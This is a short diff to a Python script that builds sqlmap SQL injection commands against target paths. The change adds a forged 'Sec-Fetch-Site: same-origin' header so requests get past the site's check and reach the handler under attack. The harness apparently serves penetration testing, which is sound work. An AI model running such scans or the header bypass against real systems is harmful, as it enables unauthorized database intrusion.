@@ -81,7 +81,10 @@ def sqlmap_command(cfg, target, param, args, outdir):
     cmd = ["sqlmap", "--batch", "--disable-coloring", "--flush-session", "--dbms=MySQL",
            "--level=%d" % args.level, "--risk=%d" % args.risk, "--technique=" + args.technique, "-p", param,
            "--drop-set-cookie", "--timeout=15", "--retries=1", "--output-dir=" + outdir,
-           "-H", "Host: " + cfg["host"]]
+           "-H", "Host: " + cfg["host"],
+           # As the site's own pages send it: a state-changing GET without any
+           # source is refused before it reaches the handler under attack.
+           "-H", "Sec-Fetch-Site: same-origin"]
     if target["method"] == "POST":
         cmd += ["-u", cfg["base"] + target["path"], "--data", query]
     else:
